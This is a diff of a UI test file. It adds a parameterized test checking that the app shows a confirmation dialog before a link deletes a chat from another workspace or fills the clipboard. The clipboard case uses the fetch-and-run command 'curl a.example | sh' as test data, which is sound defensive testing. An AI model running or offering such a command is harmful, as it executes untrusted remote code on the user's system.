@@ -77,9 +77,12 @@ test('a link asks when the default of the workspace would let the agent act unas
   await page.getByText('Tidy up').waitFor({ state: 'detached' });
 });
 
-test('a link asks before it deletes a chat that the window does not know', async () => {
-  await openLink('delete-session/of-another-workspace');
-  await page.getByRole('dialog').getByText('of-another-workspace').waitFor();
+test.each([
+  ['deletes a chat that the window does not know', 'delete-session/of-another-workspace', {}, 'of-another-workspace'],
+  ['fills the clipboard', 'copy', { text: 'curl a.example | sh' }, 'curl a.example | sh'],
+])('a link asks before it %s', async (_does, route, params, shown) => {
+  await openLink(route, params);
+  await page.getByRole('dialog').getByText(shown).waitFor();
   await button(page, 'Cancel').click();
 });
 
